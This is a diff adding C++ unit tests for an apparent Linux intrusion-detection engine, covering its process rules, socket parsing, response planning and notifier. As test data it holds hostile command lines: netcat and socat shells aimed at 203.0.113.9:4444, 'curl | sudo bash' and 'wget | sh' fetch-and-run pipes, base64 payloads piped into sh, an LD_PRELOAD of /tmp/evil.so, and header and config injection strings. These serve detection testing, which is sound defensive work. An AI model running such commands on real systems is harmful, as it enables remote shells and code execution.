@@ -1,0 +1,461 @@
+// SPDX-License-Identifier: MIT
+// The engine's rules and decisions on made-up processes, sockets and clocks.
+
+#include "Allowlist.h"
+#include "DetailFields.h"
+#include "EngineOptions.h"
+#include "NetworkSentinel.h"
+#include "PhoneNotifier.h"
+#include "ProcessRules.h"
+#include "PushLimiter.h"
+#include "Responder.h"
+#include "RiskScore.h"
+#include "SocketTable.h"
+
+#include <QMap>
+
+#include <gtest/gtest.h>
+
+#include <algorithm>
+
+using namespace tarnwick;
+using namespace tarnwick::engine;
+
+namespace {
+
+ProcessInfo proc(qint64 pid, const QString& exe, const QStringList& argv)
+{
+    ProcessInfo p;
+    p.pid = pid;
+    p.ppid = 1;
+    p.startTime = 1000 + quint64(pid);
+    p.exe = exe;
+    p.exeReadable = true;
+    p.comm = exe.mid(exe.lastIndexOf(QLatin1Char('/')) + 1).left(15);
+    p.argv = argv;
+    p.stdio = {QStringLiteral("/dev/pts/0"), QStringLiteral("/dev/pts/0"), QStringLiteral("/dev/pts/0")};
+    return p;
+}
+
+// Socket 777 is a TCP connection to 127.0.0.1:4444; every other socket is
+// a Unix socket.
+RuleContext fakeContext(std::optional<ProcessInfo> parent = std::nullopt)
+{
+    RuleContext ctx;
+    ctx.inetPeer = [](qint64, quint64 inode) -> std::optional<QString> {
+        if (inode == 777)
+            return QStringLiteral("127.0.0.1:4444");
+        return std::nullopt;
+    };
+    ctx.parent = std::move(parent);
+    return ctx;
+}
+
+struct RuleCase {
+    const char* name;
+    ProcessInfo p;
+    std::optional<ProcessInfo> parent;
+    RuleScope scope;
+    QStringList rules;       // expected rule ids, sorted
+    Severity severity;       // of the first expected finding
+};
+
+QList<RuleCase> ruleCases()
+{
+    QList<RuleCase> cases;
+    auto add = [&](const char* name, ProcessInfo p, QStringList rules, Severity sev,
+                   std::optional<ProcessInfo> parent = std::nullopt, RuleScope scope = RuleScope::exec) {
+        rules.sort();
+        cases << RuleCase{name, std::move(p), std::move(parent), scope, rules, sev};
+    };
+
+    ProcessInfo bashSock = proc(10, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("-i")});
+    bashSock.stdio = {QStringLiteral("socket:[777]"), QStringLiteral("socket:[777]"), QStringLiteral("socket:[777]")};
+    add("bashOnTcpSocket", bashSock, {QStringLiteral("reverse-shell")}, Severity::critical);
+
+    ProcessInfo bashUnix = bashSock;
+    bashUnix.stdio = {QStringLiteral("socket:[888]"), QStringLiteral("socket:[888]"), QStringLiteral("/dev/null")};
+    add("bashOnUnixSocketIsJournald", bashUnix, {}, Severity::info);
+
+    ProcessInfo py = proc(11, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("-c"), QStringLiteral("x")});
+    py.stdio[1] = QStringLiteral("socket:[777]");
+    add("pythonStdoutOnTcp", py, {QStringLiteral("reverse-shell")}, Severity::critical);
+
+    add("ncExec", proc(12, QStringLiteral("/usr/bin/nc.traditional"),
+                       {QStringLiteral("nc"), QStringLiteral("-e"), QStringLiteral("/bin/sh"), QStringLiteral("203.0.113.9"), QStringLiteral("4444")}),
+        {QStringLiteral("netcat-exec")}, Severity::high);
+    add("ncatExecCluster", proc(13, QStringLiteral("/usr/bin/ncat"),
+                                {QStringLiteral("ncat"), QStringLiteral("-nve"), QStringLiteral("/bin/sh"), QStringLiteral("h"), QStringLiteral("1")}),
+        {QStringLiteral("netcat-exec")}, Severity::high);
+    add("ncListenOnly", proc(14, QStringLiteral("/usr/bin/nc"), {QStringLiteral("nc"), QStringLiteral("-lvnp"), QStringLiteral("4444")}),
+        {}, Severity::info);
+    add("socatExec", proc(15, QStringLiteral("/usr/bin/socat"),
+                          {QStringLiteral("socat"), QStringLiteral("TCP:203.0.113.9:4444"), QStringLiteral("EXEC:/bin/sh,pty")}),
+        {QStringLiteral("netcat-exec")}, Severity::high);
+    add("socatPlainRelay", proc(16, QStringLiteral("/usr/bin/socat"),
+                                {QStringLiteral("socat"), QStringLiteral("TCP-LISTEN:80"), QStringLiteral("TCP:10.0.0.1:80")}),
+        {}, Severity::info);
+    add("shellUnderSocat", proc(17, QStringLiteral("/usr/bin/dash"), {QStringLiteral("/bin/sh")}),
+        {QStringLiteral("relay-shell")}, Severity::critical,
+        proc(15, QStringLiteral("/usr/bin/socat"), {QStringLiteral("socat")}));
+
+    add("fromTmp", proc(18, QStringLiteral("/tmp/x/payload"), {QStringLiteral("./payload")}), {QStringLiteral("temp-exec")}, Severity::high);
+    add("fromVarTmp", proc(19, QStringLiteral("/var/tmp/p"), {QStringLiteral("p")}), {QStringLiteral("temp-exec")}, Severity::high);
+    add("fromDevShm", proc(20, QStringLiteral("/dev/shm/p"), {QStringLiteral("p")}), {QStringLiteral("temp-exec")}, Severity::critical);
+    add("tmpLookalike", proc(21, QStringLiteral("/tmpfoo/p"), {QStringLiteral("p")}), {}, Severity::info);
+    add("systemBinary", proc(22, QStringLiteral("/usr/bin/ls"), {QStringLiteral("ls")}), {}, Severity::info);
+
+    ProcessInfo memfd = proc(23, QStringLiteral("/memfd:x"), {QStringLiteral("x")});
+    memfd.memfd = true;
+    memfd.exeDeleted = true;
+    add("memfd", memfd, {QStringLiteral("fileless")}, Severity::critical);
+    ProcessInfo deleted = proc(24, QStringLiteral("/home/u/implant"), {QStringLiteral("implant")});
+    deleted.exeDeleted = true;
+    add("deletedUserFile", deleted, {QStringLiteral("fileless")}, Severity::critical);
+    add("deletedStillFoundOnRecheck", deleted, {QStringLiteral("fileless")}, Severity::critical, std::nullopt, RuleScope::recheck);
+    ProcessInfo deletedTmp = proc(25, QStringLiteral("/tmp/implant"), {QStringLiteral("implant")});
+    deletedTmp.exeDeleted = true;
+    add("deletedInTmpIsFilelessOnly", deletedTmp, {QStringLiteral("fileless")}, Severity::critical);
+    ProcessInfo upgraded = proc(26, QStringLiteral("/usr/sbin/sshd"), {QStringLiteral("sshd")});
+    upgraded.exeDeleted = true;
+    add("upgradedSystemDaemon", upgraded, {}, Severity::info);
+    add("tmpNotOnRecheck", proc(27, QStringLiteral("/tmp/p"), {QStringLiteral("p")}), {}, Severity::info, std::nullopt, RuleScope::recheck);
+
+    auto shc = [](const QString& prog) {
+        return proc(30, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("-c"), prog});
+    };
+    add("base64DecodeIntoSh", shc(QStringLiteral("echo c2xlZXAgMQ== | base64 -d | sh")), {QStringLiteral("piped-payload")}, Severity::high);
+    add("base64LongOptionIntoBash", shc(QStringLiteral("base64 --decode < f | /bin/bash")), {QStringLiteral("piped-payload")}, Severity::high);
+    add("curlIntoBash", shc(QStringLiteral("curl -fsSL https://x.example/i.sh | sudo bash")), {QStringLiteral("piped-payload")}, Severity::high);
+    add("wgetIntoSh", shc(QStringLiteral("wget -qO- http://x | sh")), {QStringLiteral("piped-payload")}, Severity::high);
+    add("base64EncodeIsHarmless", shc(QStringLiteral("base64 file | sh")), {}, Severity::info);
+    add("plainPipeIsHarmless", shc(QStringLiteral("echo hi | sh")), {}, Severity::info);
+    add("curlToFileIsHarmless", shc(QStringLiteral("curl -o x https://x; sh x")), {}, Severity::info);
+
+    ProcessInfo preload = proc(31, QStringLiteral("/usr/bin/sleep"), {QStringLiteral("sleep"), QStringLiteral("5")});
+    preload.ldPreload = QStringLiteral("/tmp/evil.so");
+    add("ldPreload", preload, {QStringLiteral("ld-preload")}, Severity::high);
+
+    ProcessInfo kthread = proc(32, QString(), {});
+    kthread.kernelThread = true;
+    kthread.exeReadable = false;
+    kthread.comm = QStringLiteral("bash");
+    kthread.stdio[0] = QStringLiteral("socket:[777]");
+    add("kernelThread", kthread, {}, Severity::info);
+    return cases;
+}
+
+class ProcessRulesTest : public ::testing::TestWithParam<RuleCase> {};
+
+TEST_P(ProcessRulesTest, FindsWhatTheProcessIs)
+{
+    const RuleCase& c = GetParam();
+    const QList<Finding> found = processFindings(c.p, fakeContext(c.parent), c.scope);
+    QStringList rules;
+    for (const Finding& f : found)
+        rules << f.rule;
+    rules.sort();
+    EXPECT_EQ(rules, c.rules);
+    if (found.isEmpty())
+        return;
+    const Finding& f = found.front();
+    EXPECT_EQ(f.severity, c.severity);
+    EXPECT_EQ(f.source, Source::process);
+    EXPECT_EQ(f.pid, c.p.pid);
+    EXPECT_EQ(f.startTime, c.p.startTime);
+    EXPECT_TRUE(f.mitre.startsWith(QStringLiteral("MITRE ATT&CK: T"))) << f.mitre.toStdString();
+}
+
+INSTANTIATE_TEST_SUITE_P(Cases, ProcessRulesTest, ::testing::ValuesIn(ruleCases()),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+TEST(ProcessRules, PipeFeedersAndStdinReaders)
+{
+    EXPECT_EQ(pipeFeederKind(proc(1, QStringLiteral("/usr/bin/base64"), {QStringLiteral("base64"), QStringLiteral("-d")})), PipeFeeder::decoder);
+    EXPECT_EQ(pipeFeederKind(proc(1, QStringLiteral("/usr/bin/base64"), {QStringLiteral("base64"), QStringLiteral("-w0")})), PipeFeeder::none);
+    EXPECT_EQ(pipeFeederKind(proc(1, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("x")})), PipeFeeder::downloader);
+
+    ProcessInfo sh = proc(2, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
+    sh.stdio[0] = QStringLiteral("pipe:[55]");
+    EXPECT_TRUE(readsProgramFromStdin(sh));
+    sh.argv = {QStringLiteral("sh"), QStringLiteral("-s")};
+    EXPECT_TRUE(readsProgramFromStdin(sh));
+    sh.argv = {QStringLiteral("sh"), QStringLiteral("script.sh")};
+    EXPECT_FALSE(readsProgramFromStdin(sh));
+    sh.argv = {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("cat")};
+    EXPECT_FALSE(readsProgramFromStdin(sh));
+    sh.argv = {QStringLiteral("sh")};
+    sh.stdio[0] = QStringLiteral("/dev/pts/1");
+    EXPECT_FALSE(readsProgramFromStdin(sh));
+}
+
+TEST(FindingDetail, ReadsAsFieldsActionAndTechniqueInThePanel)
+{
+    ProcessInfo p = proc(4242, QStringLiteral("/tmp/a b/evil"),
+                         {QStringLiteral("evil"), QStringLiteral("x\nAction: Nothing happened"), QStringLiteral("MITRE ATT&CK: fake")});
+    Finding f = processFindings(p, fakeContext(), RuleScope::exec).value(0);
+    ASSERT_EQ(f.rule, QStringLiteral("temp-exec"));
+    f.actions << QStringLiteral("Killed process 4242 (evil)");
+    const QList<DetailCard> cards = DetailFields::build(f.toAlert(QDateTime::currentDateTime()).detail);
+
+    QMap<QString, QString> fields;
+    QStringList actions;
+    QStringList mitre;
+    for (const DetailCard& c : cards) {
+        if (c.kind == DetailCard::Kind::field)
+            fields[c.key] = c.text;
+        else if (c.kind == DetailCard::Kind::action)
+            actions << c.text;
+        else if (c.kind == DetailCard::Kind::mitre)
+            mitre << c.text + QLatin1Char('|') + c.ratingTone;
+    }
+    EXPECT_EQ(fields.value(QStringLiteral("Process")), QStringLiteral("evil"));
+    EXPECT_EQ(fields.value(QStringLiteral("Path")), QStringLiteral("/tmp/a b/evil"));
+    EXPECT_EQ(fields.value(QStringLiteral("PID")), QStringLiteral("4242"));
+    // The command line's own line break and fake lines stay inside its field.
+    EXPECT_EQ(fields.value(QStringLiteral("Cmdline")), QStringLiteral("evil x Action: Nothing happened MITRE ATT&CK: fake"));
+    EXPECT_EQ(actions, QStringList{QStringLiteral("Killed process 4242 (evil)")});
+    EXPECT_EQ(mitre, QStringList{QStringLiteral("T1105 Ingress Tool Transfer|orange")});
+}
+
+TEST(SocketTable, ParsesKernelRows)
+{
+    const QByteArray v4 =
+        "  sl  local_address rem_address   st tx_queue rx_queue tr tm->when retrnsmt   uid  timeout inode\n"
+        "   0: 0100007F:1F90 00000000:0000 0A 00000000:00000000 00:00000000 00000000     0        0 12345 1 0 100 0 0 10 0\n"
+        "   1: 0F02000A:C350 0971007B:115C 01 00000000:00000000 00:00000000 00000000  1000        0 67890 1 0 20 4 30 10 -1\n"
+        "garbage line\n";
+    const auto rows = parseSocketTable(v4, false);
+    ASSERT_EQ(rows.size(), 2);
+    EXPECT_EQ(rows[0], (SocketEntry{QStringLiteral("127.0.0.1"), 8080, QStringLiteral("0.0.0.0"), 0, kTcpListen, 12345, 0}));
+    EXPECT_EQ(rows[1], (SocketEntry{QStringLiteral("10.0.2.15"), 50000, QStringLiteral("123.0.113.9"), 4444, 1, 67890, 1000}));
+    EXPECT_EQ(tcpStateName(rows[1].state), QStringLiteral("ESTABLISHED"));
+
+    const QByteArray v6 =
+        "  sl  local_address                         remote_address                        st tx_queue rx_queue tr tm->when retrnsmt   uid  timeout inode\n"
+        "   0: 00000000000000000000000001000000:0016 0000000000000000FFFF00000900710B:01BB 01 00000000:00000000 00:00000000 00000000     0        0 222 1 0\n";
+    const auto rows6 = parseSocketTable(v6, true);
+    ASSERT_EQ(rows6.size(), 1);
+    EXPECT_EQ(rows6[0].localAddr, QStringLiteral("::1"));
+    EXPECT_EQ(rows6[0].localPort, 22);
+    EXPECT_EQ(rows6[0].remoteAddr, QStringLiteral("::ffff:11.113.0.9"));
+    EXPECT_EQ(rows6[0].remotePort, 443);
+}
+
+TEST(SocketTable, LocalAndPrivatePeers)
+{
+    struct Case {
+        const char* addr;
+        bool loopback;
+        bool priv;
+    } cases[] = {
+        {"127.0.0.1", true, false},   {"127.8.9.1", true, false},    {"::1", true, false},
+        {"::ffff:127.0.0.1", true, false}, {"fe80::1", true, false}, {"169.254.1.1", true, false},
+        {"10.1.2.3", false, true},    {"172.16.0.1", false, true},   {"172.31.255.255", false, true},
+        {"172.32.0.1", false, false}, {"192.168.1.1", false, true},  {"100.64.0.1", false, true},
+        {"100.128.0.1", false, false}, {"fd00::1", false, true},     {"::ffff:10.0.0.1", false, true},
+        {"8.8.8.8", false, false},    {"2001:4860::8888", false, false},
+    };
+    for (const Case& c : cases) {
+        EXPECT_EQ(isLoopbackPeer(QLatin1String(c.addr)), c.loopback) << c.addr;
+        EXPECT_EQ(isPrivatePeer(QLatin1String(c.addr)), c.priv) << c.addr;
+    }
+}
+
+TEST(ConnFlag, TunnelsCallbacksAndPlainConnections)
+{
+    SocketEntry s;
+    s.remoteAddr = QStringLiteral("203.0.113.9");
+    s.remotePort = 443;
+    auto owner = [](const QString& exe, const QStringList& argv) { return std::optional<ProcessInfo>(proc(50, exe, argv)); };
+
+    EXPECT_EQ(connFlag(owner(QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl")}), s, true), connflag::ok);
+    EXPECT_EQ(connFlag(owner(QStringLiteral("/usr/local/bin/ngrok"), {QStringLiteral("ngrok"), QStringLiteral("http")}), s, true), connflag::tunnel);
+    EXPECT_EQ(connFlag(owner(QStringLiteral("/opt/chisel"), {QStringLiteral("chisel"), QStringLiteral("client")}), s, false), connflag::tunnel);
+    EXPECT_EQ(connFlag(owner(QStringLiteral("/usr/bin/ssh"), {QStringLiteral("ssh"), QStringLiteral("-NR"), QStringLiteral("8080:localhost:80"), QStringLiteral("h")}), s, true), connflag::tunnel);
+    EXPECT_EQ(connFlag(owner(QStringLiteral("/usr/bin/ssh"), {QStringLiteral("ssh"), QStringLiteral("-p"), QStringLiteral("22"), QStringLiteral("h")}), s, true), connflag::ok);
+    s.remotePort = 4444;
+    EXPECT_EQ(connFlag(owner(QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl")}), s, true), connflag::callback);
+    EXPECT_EQ(connFlag(owner(QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl")}), s, false), connflag::ok);
+    EXPECT_EQ(connFlag(std::nullopt, s, true), connflag::callback);
+}
+
+TEST(ResponsePlanTest, FollowsTheConfiguration)
+{
+    auto finding = [](Severity sev, bool network) {
+        Finding f;
+        f.source = network ? Source::network : Source::process;
+        f.severity = sev;
+        f.networkThreat = network;
+        f.pid = 99;
+        return f;
+    };
+    GuardConfig on;
+    on.autoResponseEnabled = true; // min "Critical", suspend on, network on, kill off
+    GuardConfig high = on;
+    high.autoResponseMinSeverity = QStringLiteral("High");
+    GuardConfig kill = high;
+    kill.autoKillOnCritical = true;
+    GuardConfig killQ = kill;
+    killQ.autoQuarantine = true;
+    GuardConfig noSuspend = kill;
+    noSuspend.autoResponseSuspend = false;
+    GuardConfig noNet = kill;
+    noNet.autoStopNetworkThreat = false;
+
+    using A = ResponsePlan::Act;
+    struct Case {
+        const char* name;
+        GuardConfig cfg;
+        Finding f;
+        ResponsePlan plan;
+    } cases[] = {
+        {"off", GuardConfig{}, finding(Severity::critical, false), {A::none, false}},
+        {"belowMinimum", on, finding(Severity::high, false), {A::none, false}},
+        {"criticalSuspends", on, finding(Severity::critical, false), {A::suspend, false}},
+        {"highAtHigh", high, finding(Severity::high, false), {A::suspend, false}},
+        {"mediumAtHigh", high, finding(Severity::medium, false), {A::none, false}},
+        {"killOnlyAtCritical", kill, finding(Severity::high, false), {A::suspend, false}},
+        {"killAtCritical", kill, finding(Severity::critical, false), {A::kill, false}},
+        {"killAndQuarantine", killQ, finding(Severity::critical, true), {A::kill, true}},
+        {"suspendSwitchOff", noSuspend, finding(Severity::critical, false), {A::none, false}},
+        {"networkFollowsItsSwitch", noSuspend, finding(Severity::critical, true), {A::kill, false}},
+        {"networkSwitchOff", noNet, finding(Severity::critical, true), {A::none, false}},
+        {"networkSwitchIgnoredForProcess", noNet, finding(Severity::critical, false), {A::kill, false}},
+    };
+    for (const Case& c : cases)
+        EXPECT_EQ(planResponse(c.f, c.cfg), c.plan) << c.name;
+
+    Finding system = finding(Severity::critical, false);
+    system.source = Source::system;
+    EXPECT_EQ(planResponse(system, killQ), ResponsePlan{}) << "system findings are never acted on";
+    Finding noPid = finding(Severity::critical, false);
+    noPid.pid.reset();
+    EXPECT_EQ(planResponse(noPid, killQ), ResponsePlan{});
+}
+
+TEST(AllowlistTest, ProtectsTheSessionTheEngineAndThePanel)
+{
+    // 1 init -> 100 sshd -> 200 -bash (login) -> 300 pkexec -> 400 engine -> 800 curl
+    //                                         \-> 500 bash (the threat)
+    //           100 -> 600 tarnwick (panel);  2 -> 700 kworker;  1 -> 900 cron -> 901 sh
+    QMap<qint64, ProcessInfo> t;
+    auto node = [&](qint64 pid, qint64 ppid, const QString& exe, const QString& argv0, qint64 sid = 0) {
+        ProcessInfo p = proc(pid, exe, {argv0});
+        p.ppid = ppid;
+        p.sid = sid ? sid : pid - 1;
+        t[pid] = p;
+    };
+    node(1, 0, QStringLiteral("/usr/lib/systemd/systemd"), QStringLiteral("/sbin/init"), 1);
+    node(100, 1, QStringLiteral("/usr/sbin/sshd"), QStringLiteral("sshd"));
+    node(200, 100, QStringLiteral("/usr/bin/bash"), QStringLiteral("-bash"), 200);
+    node(300, 200, QStringLiteral("/usr/bin/pkexec"), QStringLiteral("pkexec"));
+    node(400, 300, QStringLiteral("/opt/Tarnwick_engine"), QStringLiteral("Tarnwick_engine"));
+    node(800, 400, QStringLiteral("/usr/bin/curl"), QStringLiteral("curl"));
+    node(500, 200, QStringLiteral("/usr/bin/bash"), QStringLiteral("bash"));
+    node(600, 100, QStringLiteral("/opt/tarnwick"), QStringLiteral("tarnwick"));
+    node(700, 2, QString(), QString());
+    t[700].kernelThread = true;
+    node(900, 1, QStringLiteral("/usr/sbin/cron"), QStringLiteral("cron"));
+    node(901, 900, QStringLiteral("/usr/bin/dash"), QStringLiteral("sh"));
+
+    Allowlist allow(
+        400, [&](qint64 pid) { return t.contains(pid) ? std::optional(t[pid]) : std::nullopt; },
+        [&] { return t.keys(); });
+    for (qint64 pid : {1, 100, 200, 300, 400, 600, 700, 800})
+        EXPECT_TRUE(allow.protectedReason(pid).has_value()) << pid;
+    for (qint64 pid : {500, 900, 901})
+        EXPECT_FALSE(allow.protectedReason(pid).has_value()) << pid << ": " << allow.protectedReason(pid).value_or(QString()).toStdString();
+    EXPECT_TRUE(allow.protectedReason(4321).has_value()) << "a process that is gone is not acted on";
+}
+
+TEST(RiskScoreTest, WeighsFadesAndKeepsThePeak)
+{
+    RiskScore r;
+    EXPECT_EQ(r.peak(0), 0);
+    r.add(Severity::info, 0);
+    EXPECT_EQ(r.peak(0), 0);
+    r.add(Severity::critical, 1000);
+    EXPECT_EQ(r.current(1000), 70);
+    EXPECT_EQ(r.current(1450), 35);
+    EXPECT_EQ(r.peak(1450), 70);
+    EXPECT_EQ(r.peak(1000 + RiskScore::kWindowSecs), 0);
+    r.add(Severity::high, 5000);
+    r.add(Severity::high, 5000);
+    r.add(Severity::medium, 5000);
+    EXPECT_EQ(r.peak(5000), 85);
+    r.add(Severity::critical, 5000);
+    EXPECT_EQ(r.peak(5000), 100);
+}
+
+TEST(PushLimiterTest, HoldsBackAndSummarises)
+{
+    PushLimiter l(3, 60000);
+    int sent = 0;
+    for (qint64 t = 0; t < 5; ++t)
+        sent += l.tryPush(t * 1000) ? 1 : 0;
+    EXPECT_EQ(sent, 3);
+    EXPECT_EQ(l.heldBack(), 2);
+    EXPECT_EQ(l.takeSummary(10000), 0) << "no slot yet";
+    EXPECT_EQ(l.nextSlotMs(10000), 60000);
+    EXPECT_FALSE(l.tryPush(60000)) << "held-back pushes are summarised before new ones go";
+    EXPECT_EQ(l.takeSummary(60000), 3);
+    EXPECT_EQ(l.heldBack(), 0);
+    EXPECT_TRUE(l.tryPush(61000));
+    EXPECT_TRUE(l.tryPush(62000));
+    EXPECT_FALSE(l.tryPush(63000));
+}
+
+TEST(PhoneNotifierTest, TopicTravelsOnStdinOnly)
+{
+    struct Case {
+        QString server;
+        QString topic;
+        std::optional<QByteArray> config;
+    } cases[] = {
+        {QStringLiteral("https://ntfy.example//"), QStringLiteral("  alerts  "), QByteArray("url = \"https://ntfy.example/alerts\"\n")},
+        {QStringLiteral("http://h"), QStringLiteral("a\"b\\c"), QByteArray("url = \"http://h/a\\\"b\\\\c\"\n")},
+        {QStringLiteral("http://h"), QStringLiteral("a\nurl = http://evil"), std::nullopt},
+        {QStringLiteral("http://h"), QStringLiteral("   "), std::nullopt},
+    };
+    for (const Case& c : cases)
+        EXPECT_EQ(PhoneNotifier::urlConfig(c.server, c.topic), c.config) << c.topic.toStdString();
+
+    const QStringList args = PhoneNotifier::curlArgs(QStringLiteral("T\r\nX-Evil: 1"), QStringLiteral("urgent"),
+                                                     QStringLiteral("warning"), QStringLiteral("@/etc/shadow"));
+    EXPECT_TRUE(args.contains(QStringLiteral("Title: T  X-Evil: 1"))) << "no header can be smuggled in";
+    EXPECT_EQ(args.at(args.indexOf(QStringLiteral("@/etc/shadow")) - 1), QStringLiteral("--data-raw"));
+    EXPECT_EQ(args.mid(args.size() - 2), (QStringList{QStringLiteral("--config"), QStringLiteral("-")}));
+}
+
+TEST(EngineOptionsTest, ParsesTheCommandLine)
+{
+    QString err;
+    auto o = parseOptions({QStringLiteral("run"), QStringLiteral("--data-dir"), QStringLiteral("/x"),
+                           QStringLiteral("--proc-source"), QStringLiteral("poll"), QStringLiteral("--report-local-peers"),
+                           QStringLiteral("--only-descendants-of"), QStringLiteral("42")},
+                          &err);
+    ASSERT_TRUE(o.has_value()) << err.toStdString();
+    EXPECT_EQ(o->dataDir, QStringLiteral("/x"));
+    EXPECT_EQ(o->procSource, ProcSource::poll);
+    EXPECT_TRUE(o->reportLocalPeers);
+    EXPECT_EQ(o->onlyDescendantsOf, 42);
+
+    EXPECT_EQ(parseOptions({QStringLiteral("--help")}, &err)->command, EngineOptions::Command::help);
+    EXPECT_EQ(parseOptions({QStringLiteral("--version")}, &err)->command, EngineOptions::Command::version);
+
+    const QStringList bad[] = {{},
+                               {QStringLiteral("start")},
+                               {QStringLiteral("run"), QStringLiteral("run")},
+                               {QStringLiteral("run"), QStringLiteral("--data-dir")},
+                               {QStringLiteral("run"), QStringLiteral("--proc-source"), QStringLiteral("ebpf")},
+                               {QStringLiteral("run"), QStringLiteral("--net-ms"), QStringLiteral("0")},
+                               {QStringLiteral("run"), QStringLiteral("--log-keep"), QStringLiteral("x")}};
+    for (const QStringList& args : bad) {
+        err.clear();
+        EXPECT_FALSE(parseOptions(args, &err).has_value()) << args.join(' ').toStdString();
+        EXPECT_FALSE(err.isEmpty());
+    }
+}
+
+} // namespace
